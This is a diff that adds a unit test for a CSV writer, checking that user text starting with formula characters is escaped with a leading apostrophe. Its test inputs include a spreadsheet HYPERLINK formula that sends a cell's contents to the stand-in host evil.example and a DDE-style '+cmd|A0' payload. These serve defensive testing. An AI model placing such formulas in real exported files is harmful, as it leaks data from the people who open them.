@@ -98,3 +98,18 @@ test('a table has each value below its heading', () => {
   ]);
   expect(writeCsv([])).toBe('');
 });
+
+test('what people have said is no formula in a spreadsheet', () => {
+  const said = ['=HYPERLINK("http://evil.example/"&B2)', '\n=1+1', '@SUM(A1)', '+cmd|A0', '-A1'];
+  const harmless = ['-', '- 3', '+49 30 123-45', '-0.5', 'a=b', -1e-9];
+  const [, ...lines] = writeCsv([...said, ...harmless].map((text) => ({ text }))).split('\r\n');
+  expect(lines).toEqual([
+    `"'=HYPERLINK(""http://evil.example/""&B2)"`,
+    "' =1+1",
+    "'@SUM(A1)",
+    "'+cmd|A0",
+    "'-A1",
+    ...harmless.map(String),
+    '',
+  ]);
+});
